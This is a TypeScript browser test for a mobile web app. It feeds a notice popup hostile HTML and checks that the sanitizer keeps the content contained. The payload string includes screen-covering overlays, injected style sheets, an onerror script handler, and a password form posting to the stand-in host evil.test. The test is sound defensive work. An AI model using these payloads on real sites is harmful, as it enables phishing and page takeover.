// Gateway rich text that tries to take over the screen: a must-read notice whose body covers
// the window, brings its own form and style sheet and borrows the app's classes.
import { describe, expect, it } from 'vitest'
import { DEMO_ACCOUNTS } from '../server/seed/accounts'
import { expectAccessible } from './a11y'
import { useStandIn } from './harness'

const account = DEMO_ACCOUNTS.find((a) => a.username === 'lina')!
const standIn = useStandIn()

/**
 * Each piece but the first and last tries one way out of the box: fixed, absolute or sticky
 * positioning, a borrowed class, a form, a style sheet, the top layer, an error handler. The
 * closing paragraph is ordinary styled text and must survive with its style, so a cleaner that
 * dropped all styling would fail too.
 */
const HOSTILE_BODY = [
  '<p>正文第一段</p>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff">覆盖全屏</div>',
  '<div style="position: absolute; top: -400px; left: 0; width: 100vw; height: 300vh; background: #0c0">绝对定位</div>',
  '<div style="position:sticky;top:0;transform:translateY(-200px)">粘性</div>',
  '<div class="van-overlay" style="display:block">借用遮罩</div>',
  '<form action="https://evil.test/collect"><input name="password" placeholder="请输入密码"><button>提交</button></form>',
  '<style>body{display:none} .van-button{visibility:hidden}</style>',
  '<div popover="manual" id="notice-detail-title">顶层</div>',
  '<img src="x" onerror="window.__ran=1" style="width:5000px">',
  '<p style="color:#246;margin:0 0 8px;font-weight:600">保留的样式</p>',
].join('')

describe('rich text of a must-read notice', () => {
  it('stays inside its box: the confirm button remains reachable and nothing acts or escapes', async () => {
    const p = await standIn.open()
    // Set before the sign-in, so the notices loaded after it already come from here. The match
    // looks at the end of the path alone, so a query string makes no difference.
    await p.page.route(
      (url) => url.pathname.endsWith('/gatewayApi/notices/forced'),
      (route) =>
        route.fulfill({
          contentType: 'application/json',
          body: JSON.stringify({
            code: 200,
            message: '操作成功',
            result: [{ id: 901, newsTitle: '重要通知', releaseDepartNames: '综合处', releaseTime: '2026-12-01', newsContent: HOSTILE_BODY }],
          }),
        }),
    )
    await p.signIn(account.username, account.password!)
    // A single notice opens at once.
    const detail = p.page.locator('.notice-detail-popup')
    const box = detail.locator('.rich-text')
    // This paragraph closes HOSTILE_BODY, so once it is visible the pieces before it have been put
    // in the page as well.
    await box.getByText('保留的样式').waitFor()
    await p.settled()
    await p.page.screenshot({ path: '/tmp/rich-text-hostile.png' })

    // Runs inside the page and hands back plain values. Position is read from the computed style,
    // so a rule reaching an element through a class counts as much as an inline one.
    const found = await box.evaluate((root) => {
      const all = Array.from(root.querySelectorAll<HTMLElement>('*'))
      const outer = root.getBoundingClientRect()
      return {
        positioned: all.filter((el) => getComputedStyle(el).position !== 'static').length,
        actors: root.querySelectorAll('form, input, button, textarea, select, style, [popover], [class], [id]').length,
        kept: all.find((el) => el.textContent === '保留的样式')?.getAttribute('style'),
        clipsPaint: getComputedStyle(root).contain.includes('paint') && getComputedStyle(root).overflow === 'hidden',
        insideWidth: outer.width <= window.innerWidth,
      }
    })
    // The kept style is compared as the browser writes it back: #246 is #224466, hence rgb(34, 68,
    // 102), and "0 0 8px" becomes four separate margins with 8px at the bottom.
    expect(found).toEqual({ positioned: 0, actors: 0, kept: 'color: rgb(34, 68, 102); margin-top: 0px; margin-right: 0px; margin-bottom: 8px; margin-left: 0px; font-weight: 600', clipsPaint: true, insideWidth: true })
    // The image's onerror would have set this to 1; undefined shows the handler did not run.
    expect(await p.page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()

    // The button is what a finger at its centre touches.
    const confirm = detail.getByRole('button', { name: '已阅' })
    // Polled: the Workspace's own answers may still move things for a moment; the body must never cover it.
    const touched = () =>
      confirm.evaluate((button) => {
        // elementFromPoint gives the topmost element there, which may be the label inside the
        // button, hence contains. On a miss the first 160 characters of the covering element come
        // back, so a failed poll names what lay on top.
        const r = button.getBoundingClientRect()
        const at = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2)
        return button.contains(at) ? 'the button' : (at?.outerHTML.slice(0, 160) ?? 'nothing')
      })
    await expect.poll(touched, { timeout: 3000 }).toBe('the button')
    await expectAccessible(p.page)
    await confirm.tap()
    await detail.waitFor({ state: 'hidden' })
  })
})
